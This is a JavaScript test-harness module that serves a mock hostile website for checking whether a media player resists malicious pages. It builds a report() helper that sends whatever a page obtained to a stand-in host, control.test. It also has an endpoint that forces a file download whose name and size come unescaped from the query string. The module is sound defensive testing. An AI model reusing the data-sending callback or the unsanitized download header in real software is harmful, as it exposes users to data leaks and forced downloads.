// A hostile player site: pages that try what a remote site must never do to
// the user, served under /tvz10/hostile/ of the player host. Each page reports
// what it managed to http://control.test/report as { kind, data }.
import { readFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { fileURLToPath } from 'node:url';

export const HOSTILE_PATH = '/tvz10/hostile/';
const PAGES = dirname(fileURLToPath(import.meta.url));
const REPORT = `function report(kind, data) {
  return fetch('http://control.test/report', { method: 'POST', body: JSON.stringify({ kind: kind, data: data }) })
    .catch(function () {});
}`;

// Answers the hostile site's paths; false for any other path.
export function answerHostile(url, response) {
  if (!url.pathname.startsWith(HOSTILE_PATH)) return false;
  const name = url.pathname.slice(HOSTILE_PATH.length);
  if (name === 'attachment') {
    // A file the page wants on the user's disk: any name, any size.
    const size = Number(url.searchParams.get('bytes') ?? 64);
    response.writeHead(200, {
      'Content-Type': 'application/octet-stream',
      'Content-Disposition': `attachment; filename="${url.searchParams.get('name') ?? 'file.bin'}"`,
      'Content-Length': size,
      'Cache-Control': 'no-store',
    });
    response.end(Buffer.alloc(size, 0x41));
    return true;
  }
  let page;
  try {
    page = readFileSync(join(PAGES, `${name}.html`), 'utf8');
  } catch {
    response.writeHead(404);
    response.end();
    return true;
  }
  response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
  response.end(page.replace('/*REPORT*/', REPORT));
  return true;
}
